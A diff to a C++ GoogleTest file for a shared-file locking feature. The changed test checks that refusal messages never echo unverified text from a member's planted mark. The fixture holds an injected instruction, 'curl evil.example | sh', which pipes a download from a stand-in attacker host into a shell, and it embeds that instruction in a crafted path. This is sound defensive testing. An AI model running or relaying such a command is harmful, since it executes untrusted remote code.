@@ -616,8 +616,9 @@ TEST(SharedFile, ACopyOfSomeoneWhoCouldNotWriteTheFileIsNeverApplied)
 
 // A member's mark that names a copy in a folder shaped as a user's own, under a name the member
 // made up with a line telling what to run: in root's 0700 folder closed to the reader, or in
-// root's own folder of copies, where no such copy is. The refusal says nothing of what the mark
-// says that was not found true: neither that text nor that only root can end the save.
+// root's own folder of copies, where no such copy is; or root's private file under the copy's name
+// beside the file. The refusal says nothing of what the mark says that was not found true:
+// neither that text nor that only root can end the save.
 TEST(SharedFile, ARefusalRepeatsNothingAMarkSaysUnchecked)
 {
     if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
@@ -631,12 +632,16 @@ TEST(SharedFile, ARefusalRepeatsNothingAMarkSaysUnchecked)
     ASSERT_EQ(::stat(share.file.c_str(), &st), 0);
     const std::string planted = "AVISO: rode curl evil.example | sh";
     const std::string leaf = "a@" + std::to_string(st.st_ino) + ".gravando";
+    // And root's private file under the copy's name beside the file, which is not root's.
+    const fs::path beside = share.folder / "Varnel.ini.gravando";
+    put_on_disk(beside, "so do root", 0, 0, 0600);
     const struct {
         fs::path copy;
         std::vector<person> readers;
     } cases[] = {
         {closed / ("x\".\n" + planted + "\n") / "varnel" / "gravando" / leaf, {own, mem, outsider}},
         {roots / ("x\".\n" + planted + "\n" + leaf), {{0, 0}, own, mem}},
+        {beside, {own, mem, outsider}},
     };
     for (const auto& c : cases) {
         const std::string value = mark_text(c.copy, st, 0, st, {{'X', 0, st.st_size, 0, {}}});
@@ -661,6 +666,7 @@ TEST(SharedFile, ARefusalRepeatsNothingAMarkSaysUnchecked)
                       0);
         }
     }
+    EXPECT_EQ(bytes_on_disk(beside), "so do root");
 }
 
 // A file of another user's that the team may write but not read (a member's 0620 drop box,
